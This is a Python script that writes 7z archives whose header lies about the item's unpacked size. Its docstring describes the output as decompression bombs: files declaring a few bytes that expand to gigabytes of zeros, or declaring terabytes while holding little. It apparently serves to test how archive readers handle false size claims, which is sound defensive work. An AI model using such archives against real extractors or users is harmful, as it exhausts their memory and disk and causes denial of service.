#!/usr/bin/env python3
"""Writes a one-item 7z archive whose header declares a size of our choosing, whatever its stream holds.

Usage: lying_7z.py ARCHIVE ITEM_NAME DECLARED_SIZE (copy CONTENT_BYTES | lzma-zeros ZERO_BYTES)

  copy N        the stream is N bytes of "x" stored as they are (method Copy)
  lzma-zeros N  the stream is raw LZMA of N zero bytes, a few kilobytes however large N is

The header is written uncompressed with no CRC for the item, so the declared size is the only claim a
reader has: a bomb declares a few bytes and decodes to gigabytes, or declares terabytes and holds a few.
"""
import lzma
import struct
import sys
import zlib


def number(value):
    """A 7z NUMBER: the first byte's leading one bits count the bytes that follow (little-endian)."""
    for extra in range(8):
        if value < (1 << (7 * (extra + 1))):
            high = value >> (8 * extra)
            first = (0xFF00 >> extra) & 0xFF
            return bytes([first | high]) + value.to_bytes(8, "little")[:extra]
    return b"\xff" + value.to_bytes(8, "little")


def main():
    archive, name, declared, kind, amount = sys.argv[1], sys.argv[2], int(sys.argv[3]), sys.argv[4], int(sys.argv[5])
    if kind == "copy":
        packed, coder = b"x" * amount, b"\x01\x00"  # id size 1, simple coder, id 00 (Copy)
    elif kind == "lzma-zeros":
        dict_size = 1 << 20
        filters = [{"id": lzma.FILTER_LZMA1, "dict_size": dict_size, "lc": 3, "lp": 0, "pb": 2}]
        encoder = lzma.LZMACompressor(format=lzma.FORMAT_RAW, filters=filters)
        chunk = bytes(1 << 20)
        parts = [encoder.compress(chunk) for _ in range(amount >> 20)]
        parts.append(encoder.compress(bytes(amount & ((1 << 20) - 1))))
        parts.append(encoder.flush())
        packed = b"".join(parts)
        props = bytes([(2 * 5 + 0) * 9 + 3]) + struct.pack("<I", dict_size)
        coder = b"\x23\x03\x01\x01" + number(len(props)) + props  # id size 3 with properties, 030101
    else:
        raise SystemExit("unknown stream kind " + kind)
    utf16 = name.encode("utf-16-le") + b"\0\0"
    header = (
        b"\x01"  # Header
        + b"\x04"  # MainStreamsInfo
        + b"\x06" + number(0) + number(1) + b"\x09" + number(len(packed)) + b"\x00"  # PackInfo
        + b"\x07" + b"\x0b" + number(1) + b"\x00" + number(1) + coder  # UnpackInfo, one folder, one coder
        + b"\x0c" + number(declared) + b"\x00"  # the folder's unpacked size: the lie
        + b"\x08\x00"  # SubStreamsInfo: one stream, no digest
        + b"\x00"  # end of MainStreamsInfo
        + b"\x05" + number(1) + b"\x11" + number(len(utf16) + 1) + b"\x00" + utf16 + b"\x00"  # FilesInfo
        + b"\x00"  # end of Header
    )
    start = struct.pack("<QQI", len(packed), len(header), zlib.crc32(header))
    with open(archive, "wb") as out:
        out.write(b"7z\xbc\xaf\x27\x1c\x00\x04" + struct.pack("<I", zlib.crc32(start)) + start)
        out.write(packed)
        out.write(header)


if __name__ == "__main__":
    main()
